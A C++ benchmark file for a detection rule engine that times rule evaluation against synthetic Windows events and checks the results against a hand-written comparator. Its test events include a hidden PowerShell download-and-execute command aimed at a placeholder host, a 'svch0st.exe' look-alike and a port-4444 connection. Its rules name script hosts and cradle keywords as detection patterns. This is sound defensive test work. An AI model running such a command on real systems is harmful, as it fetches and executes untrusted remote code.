// Events through a compiled rule set: CSystem::Evaluate against synthetic rule
// sets of 10 to 10,000 rules, single thread, beside a comparator: the same
// rules written out by hand as tightly as we can (event fields read and
// prepared once, the conditions rules share answered once, rules grouped by
// operation class, one multi-pattern pass over the command line, socket
// rules found through an index of their ports, look-alike references
// skipped by their length and letter-count bound before any table).
// Before measuring, every event's reports are checked to be the same from
// both. Each benchmark reports the engine's and the comparator's time per
// rule and per event, and their ratio (engine / comparator).
//
// Each rule combines a few conditions of a realistic mix (texts, text lists,
// numbers, look-alikes, operation classes); the events are process creations
// (one with a look-alike image), sockets and file creations.
//   BM_RuleSet/rules      the event mix against 10 .. 10,000 rules
//   BM_CommandLine/length the mix with process command lines of 50 .. 5,000
//                         characters, 1,000 rules
//   BM_CommandLineGrowth  the mix with 5,000-character command lines beside
//                         the same with 50, 1,000 rules
//   BM_EventKind/kind     one kind of event only, 1,000 rules: 0 process
//                         creation, 1 look-alike image, 2 socket, 3 file
//                         creation (no rule asks for it), 4 a process
//                         creation that matches nothing (every rule of its
//                         class is tried)
//   BM_ProcessCreationWithLiveProcesses/live
//                         children created, tagged and ended while 1,000 ..
//                         1,000,000 tagged processes live on, beside the same
//                         with 1,000 (the periodic tag purge's cost must not
//                         follow the live processes)
#include <benchmark/benchmark.h>

#include <algorithm>
#include <array>
#include <memory>
#include <string>
#include <unordered_map>
#include <vector>

#include "bench/comparator_timing.h"
#include "ioa/engine/data_access.h"
#include "ioa/engine/likeness.h"
#include "ioa/engine/operation_class.h"
#include "ioa/engine/rule_set.h"
#include "ioa/engine/tests/stream_writer.h"
#include "ioa/engine/tests/test_event.h"
#include "ioa/engine/text_pattern_set.h"
#include "platform/text/text.h"

namespace Vexo::Ioa {
namespace {

using Testing::MakeRuleId;
using Testing::StreamWriter;
using Testing::TestEvent;
using Testing::WriteReportAction;
using Testing::WriteTagAction;

// Rule fields.
constexpr uint32_t kRowOperation = 0;
constexpr uint32_t kRowCommandLine = 1;
constexpr uint32_t kRowParentPath = 3;
constexpr uint32_t kRowFileName = 4;
constexpr uint32_t kRowRemotePort = 10;
constexpr uint32_t kRowDirection = 11;
constexpr uint32_t kRowIsLike = 95;
// Parameter kinds.
constexpr uint32_t kNumber = 0;
constexpr uint32_t kText = 4;
constexpr uint32_t kTextList = 5;
constexpr uint32_t kNamedList = 6;
constexpr uint32_t kNumberList = 10;
// Event fields.
constexpr uint32_t kEventCommandLine = 10;
constexpr uint32_t kEventDirection = 156;
constexpr uint32_t kEventRemotePort = 159;

constexpr uint64_t kSecond = 1'000'000'000;

std::u16string Numbered(std::u16string_view stem, uint32_t number) {
  std::u16string text(stem);
  for (char digit : std::to_string(number)) text.push_back(static_cast<char16_t>(digit));
  return text;
}

// ---- the synthetic rule set --------------------------------------------------------

// Every this many rules of a family, one names what the events carry: most
// rules never match, as in a real rule set.
constexpr uint32_t kMatchingEvery = 50;

enum Family : uint32_t { kTexts = 0, kLists = 1, kNumbers = 2, kLookAlikes = 3 };

const std::vector<std::u16string> kShells = {u"powershell.exe", u"pwsh.exe",  u"cmd.exe",      u"wscript.exe",
                                             u"cscript.exe",    u"mshta.exe", u"rundll32.exe", u"regsvr32.exe"};
const std::vector<std::u16string> kSystemImages = {u"svchost.exe", u"lsass.exe", u"explorer.exe"};
constexpr std::u16string_view kParentSuffix = u"\\winword.exe";

// What each rule tests besides its operation class.
struct SyntheticRule {
  uint32_t index;
  Family family;
  std::u16string token;                    // texts: in the command line
  std::vector<std::u16string> tokens;      // lists: any in the command line
  uint32_t direction;                      // numbers
  std::array<uint16_t, 5> ports;           // numbers
  std::vector<std::u16string> references;  // look-alikes
  bool tags;                               // its action tags instead of reporting
};

SyntheticRule MakeRule(uint32_t rule) {
  const bool matching = rule / 4 % kMatchingEvery == 1;
  SyntheticRule made{rule, static_cast<Family>(rule % 4), {}, {}, rule % 3, {}, {}, rule % 10 == 9};
  switch (made.family) {
    case kTexts:
      made.token = matching ? u"-w hidden" : Numbered(u"-tok", rule);
      break;
    case kLists:
      made.tokens = {Numbered(u"-enc", rule), Numbered(u"frombase", rule),
                     matching ? u"downloadstring" : Numbered(u"dl", rule), Numbered(u"-x", rule),
                     Numbered(u"invoke-", rule)};
      break;
    case kNumbers:
      made.ports = {static_cast<uint16_t>(10000 + rule), static_cast<uint16_t>(20000 + rule),
                    static_cast<uint16_t>(matching ? 4444 : 30000 + rule), static_cast<uint16_t>(40000 + rule % 1000),
                    static_cast<uint16_t>(50000 + rule % 1000)};
      break;
    case kLookAlikes:
      made.references = {matching ? u"svchost.exe" : Numbered(u"service", rule) + u".exe",
                         Numbered(u"host", rule) + u".exe"};
      break;
  }
  return made;
}

std::vector<SyntheticRule> SyntheticRules(uint32_t rules) {
  std::vector<SyntheticRule> made;
  for (uint32_t rule = 0; rule < rules; ++rule) made.push_back(MakeRule(rule));
  return made;
}

// The rule id of a report: the rule index in its first two bytes.
Testing::TestRuleId RuleIdOf(uint32_t rule) {
  Testing::TestRuleId id = MakeRuleId(static_cast<uint8_t>(rule));
  id[1] = static_cast<uint8_t>(rule >> 8);
  return id;
}

uint32_t RuleOfId(const RuleId& id) { return id[0] | static_cast<uint32_t>(id[1]) << 8; }

// Lists as the stream writes them: the count, then the elements.
StreamWriter TextList(const std::vector<std::u16string>& texts) {
  StreamWriter list;
  list.Varint(texts.size());
  for (const std::u16string& text : texts) list.WString(text);
  return list;
}

StreamWriter PortList(const std::array<uint16_t, 5>& ports) {
  StreamWriter list;
  list.Varint(ports.size());
  for (uint16_t port : ports) list.Varint(port);
  return list;
}

// Conditions 1-3 test the operation class; every rule adds two conditions of
// its own, in rotation over four families: texts, text lists, numbers and
// look-alikes.
StreamWriter SyntheticStream(const std::vector<SyntheticRule>& rules) {
  StreamWriter stream;
  stream.VersionRecord(1)
      .Record(2, StreamWriter().Varint(1).Append(TextList(kShells)))
      .ConditionRecord(1, StreamWriter().Field(kRowOperation), 0x00, kNumber, StreamWriter().Varint(0))
      .ConditionRecord(2, StreamWriter().Field(kRowOperation), 0x00, kNumber, StreamWriter().Varint(10))
      .ConditionRecord(3, StreamWriter().Field(kRowOperation), 0x00, kNumber, StreamWriter().Varint(2));
  uint32_t next = 100;
  for (const SyntheticRule& rule : rules) {
    const uint32_t a = next++;
    const uint32_t b = next++;
    std::string text;
    switch (rule.family) {
      case kTexts:  // a command-line token, or the parent's path
        stream.ConditionRecord(a, StreamWriter().Field(kRowCommandLine), 0x03, kText,
                               StreamWriter().WString(rule.token));
        stream.ConditionRecord(b, StreamWriter().SideField(kRowParentPath, 0), 0x01, kText,
                               StreamWriter().WString(kParentSuffix));
        text = "1&(" + std::to_string(a) + "|" + std::to_string(b) + ")";
        break;
      case kLists:  // the image among a named list, the command line among tokens
        stream.ConditionRecord(a, StreamWriter().SideField(kRowFileName, 0), 0x00, kNamedList,
                               StreamWriter().Varint(1));
        stream.ConditionRecord(b, StreamWriter().Field(kRowCommandLine), 0x03, kTextList, TextList(rule.tokens));
        text = "1&" + std::to_string(a) + "&" + std::to_string(b);
        break;
      case kNumbers:  // direction and remote ports
        stream.ConditionRecord(a, StreamWriter().Field(kRowDirection), 0x00, kNumber,
                               StreamWriter().Varint(rule.direction));
        stream.ConditionRecord(b, StreamWriter().Field(kRowRemotePort), 0x00, kNumberList, PortList(rule.ports));
        text = "2&" + std::to_string(a) + "&" + std::to_string(b);
        break;
      case kLookAlikes:  // look-alikes of system image names, the image not being one
        stream.ConditionRecord(
            a, StreamWriter().Field(kRowIsLike).Varint(85).Append(TextList(rule.references)).SideField(kRowFileName, 1),
            0x00, kNumber, StreamWriter().Varint(1));
        stream.ConditionRecord(b, StreamWriter().SideField(kRowFileName, 1), 0x00, kTextList, TextList(kSystemImages));
        text = "1&" + std::to_string(a) + "&!" + std::to_string(b);
        break;
    }
    const StreamWriter action = rule.tags
                                    ? WriteTagAction(0, rule.index, 60)
                                    : WriteReportAction(RuleIdOf(rule.index), {StreamWriter().Field(kRowCommandLine)});
    stream.RuleRecord(text, action);
  }
  return stream.EndRecord();
}

// ---- the comparator -------------------------------------------------------------------

// Upper-cases as the engine does (ASCII directly, other units by the text module).
std::u16string Upper(std::u16string_view text) {
  std::u16string upper(text);
  for (char16_t& unit : upper) {
    if (unit < 0x80) {
      if (unit >= u'a' && unit <= u'z') unit = static_cast<char16_t>(unit - 0x20);
    } else {
      unit = Text::ToUpper(unit);
    }
  }
  return upper;
}

std::u16string_view FileNameOf(std::u16string_view path) {
  const size_t slash = path.rfind(u'\\');
  return slash == std::u16string_view::npos ? path : path.substr(slash + 1);
}

// One report of the comparator: the rule and its output, the command line.
struct HandReport {
  uint32_t rule;
  std::u16string commandLine;
};

// The synthetic rules by hand. Per event: the fields it needs read once and
// prepared (upper-cased, file names split off, the look-alike form), the
// command line scanned once for every token, the rules of the event's
// operation class tried in order with the per-event answers.
class HandWrittenRules {
 public:
  explicit HandWrittenRules(const std::vector<SyntheticRule>& rules) {
    for (const SyntheticRule& rule : rules) {
      Rule& compiled = m_rules.emplace_back();
      compiled.index = rule.index;
      compiled.family = rule.family;
      compiled.tags = rule.tags;
      compiled.direction = rule.direction;
      compiled.ports = rule.ports;
      if (rule.family == kTexts) compiled.patterns.push_back(m_tokens.Add(Upper(rule.token)));
      for (const std::u16string& token : rule.tokens) compiled.patterns.push_back(m_tokens.Add(Upper(token)));
      for (const std::u16string& reference : rule.references) {
        compiled.references.push_back(PrepareLikenessReference(reference, 85));
      }
      if (rule.family != kNumbers) {
        m_processRules.push_back(m_rules.size() - 1);
        continue;
      }
      for (uint16_t port : rule.ports) {
        std::vector<size_t>& rulesOfPort = m_socketRulesByPort[port];
        if (rulesOfPort.empty() || rulesOfPort.back() != m_rules.size() - 1) rulesOfPort.push_back(m_rules.size() - 1);
      }
    }
    m_tokens.Build();
    m_found.assign(m_tokens.PatternCount(), 0);
    for (const std::u16string& shell : kShells) m_shells.push_back(Upper(shell));
    for (const std::u16string& image : kSystemImages) m_systemImages.push_back(Upper(image));
  }

  void Evaluate(IRuleEvent& event, std::vector<HandReport>& reports) {
    reports.clear();
    const int32_t operationClass = GetOperationClass(GetOperationType(event));
    if (operationClass == kClassCreateProcess) {
      EvaluateProcess(event, reports);
    } else if (operationClass == 10) {
      EvaluateSocket(event, reports);
    }
  }

 private:
  struct Rule {
    uint32_t index;
    Family family;
    bool tags;
    uint32_t direction;
    std::array<uint16_t, 5> ports;
    std::vector<uint32_t> patterns;
    std::vector<LikenessReference> references;
  };

  static bool Among(std::u16string_view text, const std::vector<std::u16string>& list) {
    return std::find(list.begin(), list.end(), text) != list.end();
  }

  void EvaluateProcess(IRuleEvent& event, std::vector<HandReport>& reports) {
    const auto commandLine = ReadField<std::u16string>(event, kEventCommandLine);
    const auto image = ReadField<std::u16string>(event, kFieldCanonicalImagePath);
    const auto target = ReadField<std::u16string>(event, kFieldCanonicalTargetPath);
    const std::u16string upperCommandLine = Upper(commandLine);
    const std::u16string upperImage = Upper(image);
    const bool wordParent = std::u16string_view(upperImage).ends_with(u"\\WINWORD.EXE");
    const bool shellImage = Among(Upper(FileNameOf(image)), m_shells);
    const std::u16string_view targetName = FileNameOf(target);
    const bool systemTarget = Among(Upper(targetName), m_systemImages);
    LikenessSubject subject;
    PrepareLikenessSubject(targetName, subject);

    std::fill(m_found.begin(), m_found.end(), 0);
    m_tokens.Scan(upperCommandLine, [this](uint32_t pattern, uint8_t) { m_found[pattern] = 1; });

    for (size_t index : m_processRules) {
      const Rule& rule = m_rules[index];
      bool matched = false;
      switch (rule.family) {
        case kTexts:
          matched = wordParent || m_found[rule.patterns[0]] != 0;
          break;
        case kLists:
          matched = shellImage && std::any_of(rule.patterns.begin(), rule.patterns.end(),
                                              [this](uint32_t pattern) { return m_found[pattern] != 0; });
          break;
        case kLookAlikes:
          matched =
              !systemTarget &&
              std::any_of(rule.references.begin(), rule.references.end(), [&](const LikenessReference& reference) {
                return LikenessMayReach(reference, subject) && ComputeLikeness(reference, subject) >= 85;
              });
          break;
        case kNumbers:
          break;
      }
      if (matched && !rule.tags) reports.push_back({rule.index, commandLine});
    }
  }

  void EvaluateSocket(IRuleEvent& event, std::vector<HandReport>& reports) {
    const auto direction = ReadField<uint32_t>(event, kEventDirection);
    const auto port = ReadField<uint16_t>(event, kEventRemotePort);
    const auto found = m_socketRulesByPort.find(port);
    if (found == m_socketRulesByPort.end()) return;
    // The rules naming the port, in rule order.
    for (size_t index : found->second) {
      const Rule& rule = m_rules[index];
      if (rule.direction == direction && !rule.tags) {
        reports.push_back({rule.index, ReadField<std::u16string>(event, kEventCommandLine)});
      }
    }
  }

  std::vector<Rule> m_rules;
  std::vector<size_t> m_processRules;
  std::unordered_map<uint16_t, std::vector<size_t>> m_socketRulesByPort;
  TextPatternSet m_tokens;
  std::vector<uint8_t> m_found;
  std::vector<std::u16string> m_shells;
  std::vector<std::u16string> m_systemImages;
};

// ---- events --------------------------------------------------------------------------

struct EventTemplate {
  uint32_t operation;
  std::u16string commandLine;
  std::u16string image;
  std::u16string target;
  uint32_t direction;
  uint16_t remotePort;
};

const EventTemplate kEvents[] = {
    {0, u"powershell.exe -nop -w hidden -c \"iex (new-object net.webclient).downloadstring('http://x/a')\"",
     u"C:\\Windows\\System32\\cmd.exe", u"C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe", 0, 0},
    {0, u"svch0st.exe -k netsvcs", u"C:\\Users\\u\\AppData\\Local\\Temp\\setup.exe",
     u"C:\\Users\\u\\AppData\\Local\\Temp\\svch0st.exe", 0, 0},
    {24, u"", u"C:\\Program Files\\Browser\\browser.exe", u"", 1, 4444},
    {201, u"", u"C:\\Windows\\explorer.exe", u"C:\\Users\\u\\Documents\\report.docx", 0, 0},
    {0, u"notepad.exe C:\\Users\\u\\Documents\\notes.txt", u"C:\\Windows\\explorer.exe",
     u"C:\\Windows\\System32\\notepad.exe", 0, 0},
};

// A command line of exactly `length` units: the template's, cut or padded
// with options of the kind real command lines carry.
std::u16string CommandLineOfLength(std::u16string_view base, size_t length) {
  static constexpr std::u16string_view kFiller = u" -Option:Value_17 /flag \"C:\\Data\\input file.txt\"";
  std::u16string text(base.substr(0, std::min(base.size(), length)));
  while (text.size() < length) text.append(kFiller.substr(0, std::min(kFiller.size(), length - text.size())));
  return text;
}

// The rule set, its comparator and the events of one benchmark.
struct Setup {
  VexoPtr<CSystem> ruleSet;
  std::unique_ptr<HandWrittenRules> comparator;
  std::vector<std::unique_ptr<TestEvent>> events;
  std::string error;
};

// `kinds`: the templates to use (all when empty); `commandLength`: the
// process command lines' length (as written when 0).
Setup MakeSetup(uint32_t rules, std::vector<size_t> kinds, size_t commandLength) {
  Setup setup;
  const std::vector<SyntheticRule> synthetic = SyntheticRules(rules);
  setup.ruleSet = VexoPtr<CSystem>::Adopt(new CSystem(nullptr));
  const StreamWriter stream = SyntheticStream(synthetic);
  if (!setup.ruleSet->LoadSignatures(stream.Bytes().data(), stream.Size()) || setup.ruleSet->Rules().size() != rules) {
    setup.error = "the synthetic stream did not compile";
    return setup;
  }
  setup.comparator = std::make_unique<HandWrittenRules>(synthetic);

  if (kinds.empty()) kinds = {0, 1, 2, 3};
  uint64_t key = 0;
  for (size_t kind : kinds) {
    const EventTemplate& t = kEvents[kind];
    auto& event = *setup.events.emplace_back(std::make_unique<TestEvent>());
    ++key;
    std::u16string commandLine = t.commandLine;
    if (commandLength != 0 && t.operation == 0) commandLine = CommandLineOfLength(commandLine, commandLength);
    event.Set(kFieldOperationType, t.operation)
        .Set(kFieldEventKey, key)
        .Set(kFieldActingProcessKey, uint64_t{500 + key})
        .Set(kFieldTargetProcessKey, uint64_t{900 + key})
        .Set(kEventCommandLine, commandLine)
        .Set(kFieldCanonicalImagePath, t.image)
        .Set(kFieldCanonicalTargetPath, t.target)
        .Set(kEventDirection, t.direction)
        .Set(kEventRemotePort, t.remotePort)
        .SetTime(1'700'000'000 * kSecond);
  }

  // Both must report the same rules with the same output for every event.
  std::vector<HandReport> handReports;
  for (const auto& event : setup.events) {
    std::vector<MatchReport> reports;
    setup.ruleSet->Evaluate(*event, reports);
    setup.comparator->Evaluate(*event, handReports);
    bool same = reports.size() == handReports.size();
    for (size_t i = 0; same && i < reports.size(); ++i) {
      same = RuleOfId(reports[i].ruleId) == handReports[i].rule && reports[i].outputs.size() >= 1 &&
             reports[i].outputs[0].second == handReports[i].commandLine;
    }
    if (!same) {
      setup.error = "the engine and the comparator disagree";
      return setup;
    }
  }
  return setup;
}

void Measure(benchmark::State& state, Setup& setup, uint32_t rules) {
  if (!setup.error.empty()) {
    state.SkipWithError(setup.error.c_str());
    return;
  }
  size_t next = 0;
  size_t reports = 0;
  std::vector<MatchReport> matched;
  for (auto _ : state) {
    if (setup.ruleSet->Evaluate(*setup.events[next], matched)) reports += matched.size();
    next = (next + 1) % setup.events.size();
  }
  benchmark::DoNotOptimize(reports);
  const auto iterations = static_cast<double>(state.iterations());

  // The comparator over as many events, in the same run.
  const size_t comparatorEvents = std::max<size_t>(state.iterations(), 2000);
  std::vector<HandReport> handReports;
  size_t handCount = 0;
  size_t handNext = 0;
  const double comparatorNs = Bench::NanosecondsPerCall(comparatorEvents, [&] {
    setup.comparator->Evaluate(*setup.events[handNext], handReports);
    handNext = (handNext + 1) % setup.events.size();
    handCount += handReports.size();
  });
  benchmark::DoNotOptimize(handCount);

  state.SetItemsProcessed(state.iterations());
  state.counters["ns_per_event"] =
      benchmark::Counter(1e-9, benchmark::Counter::kIsIterationInvariantRate | benchmark::Counter::kInvert);
  state.counters["ns_per_rule"] =
      benchmark::Counter(1e-9 * rules, benchmark::Counter::kIsIterationInvariantRate | benchmark::Counter::kInvert);
  state.counters["cmp_ns_per_rule"] = benchmark::Counter(comparatorNs / rules);
  state.counters["cmp_ns_per_event"] = benchmark::Counter(comparatorNs);
  // Engine / comparator: the engine's time per event is only known as a rate
  // here, so the ratio is finished by the reporter's inversion.
  state.counters["engine_per_comparator"] =
      benchmark::Counter(comparatorNs * 1e-9,
                         benchmark::Counter::kIsIterationInvariantRate | benchmark::Counter::kInvert);
  state.counters["reports_per_event"] = benchmark::Counter(static_cast<double>(reports) / iterations);
}

void BM_RuleSet(benchmark::State& state) {
  const auto rules = static_cast<uint32_t>(state.range(0));
  Setup setup = MakeSetup(rules, {}, 0);
  Measure(state, setup, rules);
}
BENCHMARK(BM_RuleSet)->ArgName("rules")->Arg(10)->Arg(100)->Arg(1000)->Arg(10000);

void BM_CommandLine(benchmark::State& state) {
  constexpr uint32_t kRules = 1000;
  Setup setup = MakeSetup(kRules, {}, static_cast<size_t>(state.range(0)));
  Measure(state, setup, kRules);
}
BENCHMARK(BM_CommandLine)->ArgName("length")->Arg(50)->Arg(100)->Arg(1000)->Arg(5000);

// The cost of a long command line: the event mix with 5,000-unit process
// command lines, beside the same rules and events with 50-unit lines timed
// in the same run ("per_short_line": the long lines' time over the short
// ones').
void BM_CommandLineGrowth(benchmark::State& state) {
  constexpr uint32_t kRules = 1000;
  Setup longLines = MakeSetup(kRules, {}, 5000);
  Setup shortLines = MakeSetup(kRules, {}, 50);
  if (!longLines.error.empty() || !shortLines.error.empty()) {
    state.SkipWithError((longLines.error + shortLines.error).c_str());
    return;
  }
  std::vector<MatchReport> matched;
  size_t next = 0;
  for (auto _ : state) {
    benchmark::DoNotOptimize(longLines.ruleSet->Evaluate(*longLines.events[next], matched));
    next = (next + 1) % longLines.events.size();
  }
  next = 0;
  const double shortNs = Bench::NanosecondsPerCall(static_cast<size_t>(state.iterations()), [&] {
    benchmark::DoNotOptimize(shortLines.ruleSet->Evaluate(*shortLines.events[next], matched));
    next = (next + 1) % shortLines.events.size();
  });
  state.SetItemsProcessed(state.iterations());
  state.counters["per_short_line"] = Bench::RatioTo(shortNs);
}
BENCHMARK(BM_CommandLineGrowth);

void BM_EventKind(benchmark::State& state) {
  constexpr uint32_t kRules = 1000;
  Setup setup = MakeSetup(kRules, {static_cast<size_t>(state.range(0))}, 0);
  Measure(state, setup, kRules);
}
BENCHMARK(BM_EventKind)->ArgName("kind")->Arg(0)->Arg(1)->Arg(2)->Arg(3)->Arg(4);

// ---- live processes ----------------------------------------------------------------

// A machine whose processes run for weeks: `live` processes, each tagged for
// a day, and children that come and go. Rules: a socket event tags its
// process for a second (tag 2) when its command line says "child", for a day
// otherwise (tag 1); a process created by a process holding tag 1 is
// reported.
StreamWriter LiveProcessStream() {
  StreamWriter stream;
  stream.ConditionRecord(1, StreamWriter().Field(kRowOperation), 0x00, kNumber, StreamWriter().Varint(0))
      .ConditionRecord(2, StreamWriter().Field(kRowOperation), 0x00, kNumber, StreamWriter().Varint(10))
      .ConditionRecord(3, StreamWriter().Field(kRowCommandLine), 0x03, kText, StreamWriter().WString(u"child"))
      .ConditionRecord(4, StreamWriter().SideField(7, 0), 0x03, 8, StreamWriter().Varint(1))
      .RuleRecord("2&!3", WriteTagAction(0, 1, 86400))
      .RuleRecord("2&3", WriteTagAction(0, 2, 1))
      .RuleRecord("1&4", WriteReportAction(RuleIdOf(1), {StreamWriter().Field(kRowCommandLine)}));
  return stream.EndRecord();
}

constexpr uint32_t kOperationOnCreateProcess = 46;
constexpr uint32_t kOperationEndProcess = 38;
constexpr uint64_t kFirstChild = uint64_t{1} << 40;

// The rule set with its live processes, and the clock of its events.
class LiveProcesses {
 public:
  explicit LiveProcesses(uint64_t live) : m_live(live) {
    const StreamWriter stream = LiveProcessStream();
    m_ruleSet = VexoPtr<CSystem>::Adopt(new CSystem(nullptr));
    if (!m_ruleSet->LoadSignatures(stream.Bytes().data(), stream.Size())) return;
    for (uint64_t process = 1; process <= live; ++process) {
      Play(kOperationOnCreateProcess, 1, process, u"");
      Play(24, process, 0, u"");
    }
  }

  bool Ready() const { return m_ruleSet->Rules().size() == 3 && m_ruleSet->ProcessEntityCount() >= m_live; }
  size_t Reports() const { return m_reports; }

  // One child's life: a live process creates it, it starts, it connects
  // (tagged for a second) and ends. The creators are a few of the live
  // processes, as on a machine where a handful start most others.
  void RunChild() {
    const uint64_t parent = 1 + m_nextChild % 16;
    const uint64_t child = kFirstChild + m_nextChild++;
    Play(0, parent, child, u"child.exe");
    Play(kOperationOnCreateProcess, parent, child, u"");
    Play(24, child, 0, u"child.exe --connect");
    Play(kOperationEndProcess, child, child, u"");
  }

 private:
  void Play(uint32_t operation, uint64_t acting, uint64_t target, std::u16string_view commandLine) {
    m_time += 10'000'000;  // 10 ms per event
    m_event.Set(kFieldOperationType, operation)
        .Set(kFieldEventKey, ++m_eventKey)
        .Set(kFieldActingProcessKey, acting)
        .Set(kFieldTargetProcessKey, target)
        .Set(kEventCommandLine, std::u16string(commandLine))
        .SetTime(m_time);
    if (m_ruleSet->Evaluate(m_event, m_matched)) m_reports += m_matched.size();
  }

  VexoPtr<CSystem> m_ruleSet;
  TestEvent m_event;
  std::vector<MatchReport> m_matched;
  uint64_t m_live;
  uint64_t m_time = 1'700'000'000 * kSecond;
  uint64_t m_eventKey = 0;
  uint64_t m_nextChild = 0;
  size_t m_reports = 0;
};

// The notifications of children's lives with `live` processes running,
// beside the same notifications with 1,000 running, timed in the same run
// ("per_few_live": the first's time over the second's). Each iteration is
// one child's life of four notifications.
void BM_ProcessCreationWithLiveProcesses(benchmark::State& state) {
  LiveProcesses many(static_cast<uint64_t>(state.range(0)));
  LiveProcesses few(1000);
  if (!many.Ready() || !few.Ready()) {
    state.SkipWithError("the live processes could not be set up");
    return;
  }
  for (auto _ : state) many.RunChild();
  const double fewNs = Bench::NanosecondsPerCall(static_cast<size_t>(state.iterations()), [&] { few.RunChild(); });
  state.SetItemsProcessed(state.iterations() * 4);
  state.counters["ns_per_notification"] =
      benchmark::Counter(4e-9, benchmark::Counter::kIsIterationInvariantRate | benchmark::Counter::kInvert);
  state.counters["per_few_live"] = Bench::RatioTo(fewNs);
  state.counters["reports_per_child"] =
      benchmark::Counter(static_cast<double>(many.Reports()) / static_cast<double>(state.iterations()));
}
BENCHMARK(BM_ProcessCreationWithLiveProcesses)
    ->ArgName("live")
    ->Arg(1000)
    ->Arg(10000)
    ->Arg(100000)
    ->Arg(1000000)
    ->Iterations(20000)
    ->Unit(benchmark::kMicrosecond);

}  // namespace
}  // namespace Vexo::Ioa
